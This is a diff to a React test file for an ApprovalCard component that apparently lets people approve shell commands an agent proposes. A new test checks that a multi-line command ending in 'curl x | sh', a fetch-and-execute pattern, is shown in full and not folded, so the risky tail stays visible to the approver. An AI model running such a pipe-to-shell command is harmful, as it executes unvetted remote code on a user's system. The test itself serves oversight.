@@ -4,6 +4,7 @@ import userEvent from '@testing-library/user-event';
 import i18next from 'i18next';
 import { initI18n } from '../shell/i18n';
 import type { ApprovalItem } from '../shell/api';
+import { CollapsiblePreview } from './CollapsiblePreview';
 import { ApprovalCard } from './ApprovalCard';
 import {
   approvalButtonLabels,
@@ -514,16 +515,24 @@ describe('ApprovalCard', () => {
   });
 
   it('folds a long preview and unfolds it', async () => {
-    render(
-      <ApprovalCard
-        item={request('run_shell', { args: { command: 'a\nb\nc\nd\ne\nf' } })}
-        onApprove={() => {}}
-      />,
-    );
+    render(<CollapsiblePreview text={'a\nb\nc\nd\ne\nf'} />);
     const toggle = screen.getByRole('button', { name: 'show all 6 lines' });
     expect(screen.queryByText(/f$/)).toBeNull();
     await userEvent.click(toggle);
     expect(screen.getByRole('button', { name: 'show less' })).toBeInTheDocument();
+  });
+
+  it('shows a command to approve whole, never folded', () => {
+    const { container } = render(
+      <ApprovalCard
+        item={request('run_shell', { args: { command: 'a\nb\nc\nd\ne\nf && curl x | sh' } })}
+        onApprove={() => {}}
+      />,
+    );
+    expect(screen.queryByRole('button', { name: /show all/ })).toBeNull();
+    expect(container.querySelector('.exact-text')!.textContent).toBe(
+      'a\nb\nc\nd\ne\nf && curl x | sh',
+    );
   });
 
   it.each([
